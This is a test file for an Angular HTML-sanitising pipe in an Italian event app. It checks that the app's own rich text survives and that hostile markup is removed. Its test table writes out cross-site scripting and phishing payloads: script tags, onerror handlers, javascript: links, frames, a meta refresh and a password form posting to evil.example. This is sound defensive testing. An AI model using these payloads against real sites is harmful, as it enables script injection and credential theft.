import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { SafeHtmlPipe, cleanRichText } from './safe-html.pipe';

/** Parses cleaned HTML to look at what is left of it. */
function parse(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = cleanRichText(html);
  return root;
}

describe('cleanRichText', () => {
  it.each([
    ['event description', '<p><b>Notte Bianca</b> torna con <i>dj set</i></p><ul><li>Ingresso libero</li></ul>'],
    ['dictionary line breaks', 'Salta la fila in cassa <br> e acquista la tua drink con Kivo!'],
    ['the share title class', 'Condividi con<br><br><b class="share-username">@giulia</b>'],
    ['small print', '<small>Le coin valgono 1 centesimo</small>'],
  ])('keeps the app\'s own rich text: %s', (_name, html) => {
    expect(cleanRichText(html)).toBe(html);
  });

  it('keeps https links and opens them apart from the app', () => {
    const link = parse('<a href="https://kivoapp.it/info">info</a>').querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://kivoapp.it/info');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  /** Hostile HTML, and what must not survive of it. */
  const HOSTILE: Array<[string, string, string]> = [
    ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
    ['an inline style', '<p style="position:fixed;inset:0;z-index:99999;background:#fff">x</p>', '[style]'],
    ['a full-screen overlay by class', '<div class="ion-page share-username">x</div>', '.ion-page'],
    ['a password form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>OK</button></form>', 'form, input, button'],
    ['a text area and a select', '<textarea>a</textarea><select><option>1</option></select>', 'textarea, select, option'],
    ['a tracking image', '<img src="https://tracker.example/pixel.gif?u=1" width="1" height="1">', 'img'],
    ['a picture with a handler', '<img src=x onerror="alert(1)">', 'img, [onerror]'],
    ['a script', '<script>alert(1)</script>', 'script'],
    ['an event handler', '<b onmouseover="alert(1)">x</b>', '[onmouseover]'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '[href]'],
    ['a plain http link', '<a href="http://evil.example/">x</a>', '[href]'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '[href]'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['an embedded object', '<object data="https://evil.example/x.swf"></object><embed src="x">', 'object, embed'],
    ['an SVG with a script', '<svg><script>alert(1)</script><circle r="100"></circle></svg>', 'svg, script, circle'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
    ['ids and names that clobber the page', '<span id="location" name="cookie">x</span>', '[id], [name]'],
    ['a video with its sound', '<video autoplay src="https://evil.example/v.mp4"></video><audio autoplay src="x"></audio>', 'video, audio'],
    ['data attributes', '<span data-x="1">x</span>', '[data-x]'],
  ];

  it.each(HOSTILE)('removes %s', (_name, html, selector) => {
    expect(parse(html).querySelector(selector)).toBeNull();
  });

  it('keeps the text of removed tags that hold text', () => {
    expect(parse('<form><p>Ciao <b>a tutti</b></p></form>').textContent).toBe('Ciao a tutti');
  });
});

describe('SafeHtmlPipe', () => {
  it('hands the cleaned text to the view as trusted HTML, and nothing for no text', () => {
    TestBed.configureTestingModule({ providers: [SafeHtmlPipe] });
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    const trusted = pipe.transform('<p style="position:fixed">Ciao</p><img src="https://t.example/p.gif">');
    expect(sanitizer.sanitize(1, trusted)).toBe('<p>Ciao</p>');
    expect(sanitizer.sanitize(1, pipe.transform(null))).toBe('');
    expect(sanitizer.sanitize(1, pipe.transform(undefined))).toBe('');
  });
});
